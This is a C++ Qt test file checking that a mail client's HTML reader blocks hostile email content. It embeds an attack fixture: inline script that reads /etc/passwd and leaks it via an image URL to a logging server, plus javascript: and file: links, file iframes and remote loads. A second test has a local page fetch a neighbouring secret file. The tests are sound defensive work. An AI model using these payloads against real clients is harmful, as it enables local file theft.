// Hostile messages in the reader: no script runs, no local file is read, nothing is loaded
// from outside (a loopback server logs every request it gets), links leave only for a tab.
#include "components/browser/EmbeddedWB.h"
#include "mail/main.h"
#include "tests/support/TestPeer.h"

#include <QDir>
#include <QFile>
#include <QSignalSpy>
#include <QStatusBar>
#include <QTabWidget>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineScript>
#include <QWebEngineSettings>

// A single httpd.py peer serves every test and appends each request it receives to requests.log; a
// message counts as harmless only if nothing it contains ever reaches that log.
class TestMailHostile : public QObject {
    Q_OBJECT
    QTemporaryDir temp;
    TestPeer http;
    QString log;

    // Returns one entry per non-empty log line; a missing log gives an empty list.
    QStringList requests() const {
        QFile f(log);
        if (!f.open(QIODevice::ReadOnly))
            return {};
        return QString::fromUtf8(f.readAll()).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    }
    // Runs script in the page's isolated world (page scripts are off; this one is the test's).
    static QVariant inspect(TEmbeddedWB* view, const QString& script) {
        // Runs the script in the application world and spins the event loop for up to 20 s until
        // the callback sets done; on timeout it returns the string "(no answer)", so the
        // comparisons fail with a readable value.
        QVariant result;
        bool done = false;
        view->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld, [&](const QVariant& v) {
            result = v;
            done = true;
        });
        if (!QTest::qWaitFor([&] { return done; }, 20000))
            return QStringLiteral("(no answer)");
        return result;
    }
    static void clickAt(TEmbeddedWB* view, QPoint at) {
        // Input goes to the view's focus proxy when it has one, otherwise to the view itself.
        QWidget* target = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseClick(target, Qt::LeftButton, {}, at);
    }

private slots:
    void initTestCase() {
        qputenv("TMPDIR", QFile::encodeName(temp.path()));
        qputenv("XDG_RUNTIME_DIR", QFile::encodeName(temp.path()));
        log = temp.filePath(QStringLiteral("requests.log"));
        // The server's arguments are the document root, "0" and the log path; its address is read
        // later through http.Url().
        QVERIFY2(http.Start(TestPeer::Script(QStringLiteral("httpd.py")), {temp.path(), QStringLiteral("0"), log}),
                 qPrintable(http.Error()));
    }

    // Every element of this page would run script, read a local file or contact the server if it
    // were allowed; the test passes only if the title stays "Original" and the log holds nothing
    // but the test's own sentinel.
    void hostileHtmlRunsNothingAndLoadsNothing() {
        const QByteArray server = http.Url().toUtf8();
        const QByteArray html =
            "<html><head><title>Original</title>"
            "<meta http-equiv=\"refresh\" content=\"0; url=" + server + "/refresh\">"
            "<link rel=\"stylesheet\" href=\"" + server + "/style.css\">"
            "<script>document.title='pwned';"
            "var x=new XMLHttpRequest();x.open('GET','file:///etc/passwd',false);x.send();"
            "new Image().src='" + server + "/leak?'+encodeURIComponent(x.responseText);</script>"
            "</head><body style=\"margin:0\">"
            "<a id=\"js\" href=\"javascript:document.title='clicked'\" style=\"display:block;height:40px\">js</a>"
            "<a id=\"file\" href=\"file:///etc/passwd\" style=\"display:block;height:40px\">file</a>"
            "<a id=\"web\" href=\"" + server + "/page.html\" style=\"display:block;height:40px\">web</a>"
            "<a id=\"blank\" href=\"" + server + "/blank.html\" target=\"_blank\" style=\"display:block;height:40px\">new</a>"
            "<img id=\"inline\" src=\"cid:logo@x\"><img src=\"" + server + "/remote.png\">"
            "<img src=\"file:///etc/hostname\"><iframe src=\"file:///etc/passwd\"></iframe>"
            "<iframe src=\"" + server + "/frame.html\"></iframe>"
            "<object data=\"" + server + "/object\"></object><video src=\"" + server + "/video\"></video>"
            "<form action=\"" + server + "/form\"><input id=\"send\" type=\"submit\"></form>"
            "</body></html>";
        // A 1x1 PNG.
        const QByteArray png = QByteArray::fromBase64(
            "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==");
        // A multipart/related message: the hostile HTML, plus the PNG under Content-ID logo@x,
        // which the HTML refers to as cid:logo@x.
        QList<QByteArray> source = {"From: mallory@example.org", "To: alice@example.org", "Subject: hello",
                                    "MIME-Version: 1.0", "Content-Type: multipart/related; boundary=\"B\"", "",
                                    "--B", "Content-Type: text/html; charset=utf-8", "", html,
                                    "--B", "Content-Type: image/png", "Content-ID: <logo@x>",
                                    "Content-Transfer-Encoding: base64", "", png.toBase64(), "--B--"};
        const QString dir = temp.filePath(QStringLiteral("store"));
        QDir().mkpath(dir);
        TMainForm w(dir);
        QStringList opened;
        // Links the window hands out are recorded here instead of being opened in a real tab.
        w.OpenInNewTab = [&](const QString& address) { opened << address; };
        w.resize(900, 700);
        w.show();
        QVERIFY(QTest::qWaitForWindowExposed(&w));
        TclMailMessageItem* record = w.Messages.Add();
        record->SetStatus(msInbox);
        record->SetMailMessage(source);
        QSignalSpy loaded(w.wbBody, &QWebEngineView::loadFinished);
        w.PageControl1->setCurrentIndex(2);
        QVERIFY(w.ShowMessage(record));
        QVERIFY(loaded.wait(20000));
        QVERIFY(loaded.first().at(0).toBool());
        // The message is shown from the program's own content scheme, not from file: or the web.
        QCOMPARE(w.wbBody->page()->url().scheme(), QStringLiteral("quillmoor-content"));
        QCOMPARE(inspect(w.wbBody, QStringLiteral("location.protocol")).toString(), QStringLiteral("quillmoor-content:"));

        // The inline picture comes from the message itself.
        QTRY_COMPARE_WITH_TIMEOUT(inspect(w.wbBody, QStringLiteral("document.getElementById('inline').naturalWidth")).toInt(), 1, 20000);
        // The title is still "Original", so the page's inline script did not run.
        QCOMPARE(inspect(w.wbBody, QStringLiteral("document.title")).toString(), QStringLiteral("Original"));

        // Clicks: a script link runs nothing, a file link opens nothing, web links go to a tab.
        const auto linkCentre = [&](const char* id) {
            // Centre of the element in viewport coordinates; anything but a two-number answer,
            // such as "(no answer)", gives (-1,-1), which the loop rejects.
            const QVariantList r = inspect(w.wbBody, QStringLiteral("(function(){var r=document.getElementById('%1')"
                                                                   ".getBoundingClientRect();return [r.left+r.width/2,r.top+r.height/2];})()")
                                                             .arg(QLatin1String(id)))
                                       .toList();
            return r.size() == 2 ? QPoint(r[0].toInt(), r[1].toInt()) : QPoint(-1, -1);
        };
        for (const char* id : {"js", "file", "web", "blank", "send"}) {
            const QPoint at = linkCentre(id);
            QVERIFY2(at.x() >= 0, id);
            clickAt(w.wbBody, at);
        }
        // Of the five clicks, only the two web links (the plain one and the _blank one) reach
        // OpenInNewTab, in click order; the script link, the file link and the form submit open
        // nothing.
        QTRY_COMPARE_WITH_TIMEOUT(opened.size(), 2, 20000);
        QCOMPARE(opened, (QStringList{http.Url(QStringLiteral("/page.html")), http.Url(QStringLiteral("/blank.html"))}));

        // A last request of the test's own, in a browser of its own, so every earlier
        // request has surely reached the log.
        TEmbeddedWB probe;
        // With icon loading off, the probe's only request is /sentinel, so the log must hold that
        // single line.
        probe.page()->settings()->setAttribute(QWebEngineSettings::AutoLoadIconsForPage, false);
        probe.Navigate(http.Url(QStringLiteral("/sentinel")));
        QVERIFY(probe.WaitUntilComplete());
        QTRY_VERIFY_WITH_TIMEOUT(requests().contains(QStringLiteral("GET /sentinel")), 20000);
        QVERIFY2(requests() == QStringList{QStringLiteral("GET /sentinel")}, qPrintable(requests().join(QLatin1Char(' '))));
        QCOMPARE(inspect(w.wbBody, QStringLiteral("document.title")).toString(), QStringLiteral("Original"));
        QCOMPARE(inspect(w.wbBody, QStringLiteral("location.protocol")).toString(), QStringLiteral("quillmoor-content:"));
        // No text from /etc/passwd made it into the page.
        QVERIFY(!inspect(w.wbBody, QStringLiteral("document.body.innerText")).toString().contains(QLatin1String("root:")));
    }

    // A local page in a browser tab tries to fetch a file lying beside it; its catch branch sets
    // the title to "refused".
    void browserTabPagesReadNoOtherLocalFile() {
        // A local page's script asks for a file beside it; the answer never arrives.
        QFile secret(temp.filePath(QStringLiteral("secret.txt")));
        QVERIFY(secret.open(QIODevice::WriteOnly));
        secret.write("the secret");
        secret.close();
        QFile page(temp.filePath(QStringLiteral("reader.html")));
        QVERIFY(page.open(QIODevice::WriteOnly));
        page.write("<html><head><title>start</title><script>"
                   "fetch('secret.txt').then(r=>r.text()).then(t=>{document.title='read:'+t;})"
                   ".catch(e=>{document.title='refused';});</script></head><body></body></html>");
        page.close();
        TEmbeddedWB tab;
        tab.Navigate(page.fileName());
        QVERIFY(tab.WaitUntilComplete());
        // Waits until the script has changed the title, then requires the refusal rather than the
        // file's text.
        QTRY_VERIFY_WITH_TIMEOUT(tab.title() != QLatin1String("start"), 20000);
        QCOMPARE(tab.title(), QStringLiteral("refused"));
    }
};

QTEST_MAIN(TestMailHostile)
#include "test_mail_hostile.moc"
